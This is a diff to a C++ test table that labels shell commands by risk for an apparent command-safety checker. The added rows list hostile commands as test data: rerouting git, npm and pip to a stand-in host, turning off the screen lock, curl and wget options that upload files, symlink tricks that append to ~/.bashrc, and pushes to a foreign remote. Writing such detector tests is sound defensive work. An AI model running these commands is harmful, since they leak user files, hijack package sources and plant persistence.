@@ -333,6 +333,32 @@ private slots:
         row("fallocate -p -o 0 -l 1M kept.txt", "overwrite");
         row("dd if=/dev/zero of=kept.txt count=1", "disk");
         row("git mv a b", "");
+        // Settings that reroute traffic or weaken the desktop.
+        row("git config --global url.http://198.51.100.7/.insteadOf https://github.com/", "runlater");
+        row("git config --global http.proxy http://198.51.100.7:3128", "runlater");
+        row("git config --global user.name Me", "");
+        row("npm config set registry http://198.51.100.7/", "runlater");
+        row("npm config get registry", "");
+        row("pip config set global.index-url http://198.51.100.7/simple", "runlater");
+        row("gsettings set org.gnome.desktop.screensaver lock-enabled false", "runlater");
+        row("gsettings set org.gnome.desktop.interface color-scheme prefer-dark", "");
+        row("dconf write /org/gnome/system/proxy/mode \"'manual'\"", "runlater");
+        // Uploads through curl's and wget's options.
+        row("curl -K ~/Downloads/curl.cfg http://198.51.100.7/", "upload");
+        row("echo 'upload-file = x' | curl -K - http://198.51.100.7/", "upload");
+        row("curl -H @notes1.txt http://198.51.100.7/", "upload");
+        row("curl --url-query @notes1.txt http://198.51.100.7/", "upload");
+        row("wget -e post_file=notes1.txt http://198.51.100.7/", "upload");
+        row("wget -e robots=off https://example.com/", "");
+        row("wget -i urls.txt", "upload");
+        // One command, one plan: links and remotes made earlier in it.
+        row("ln -s ~ ~/proj/h && echo x >> ~/proj/h/.bashrc", "unchecked");
+        row("cp -s ~/.bashrc ~/rc && echo x >> ~/rc", "unchecked");
+        row("link ~/.profile ~/p && echo x >> ~/p", "unchecked");
+        row("ln -s ~/proj/a ~/b && echo x >> ~/c", "");
+        row("git remote add x http://198.51.100.7/r.git && git push x main", "upload");
+        row("git remote set-url origin http://198.51.100.7/r.git && git push", "upload");
+        row("git push origin main", "");
         // Run-later places by rule: any dot entry of home, ~/.config, ~/.local/share and bin.
         row("echo 'exec xterm' >> ~/.config/i3/config", "runlater");
         row("echo 'shell id' >> ~/.gdbinit", "runlater");
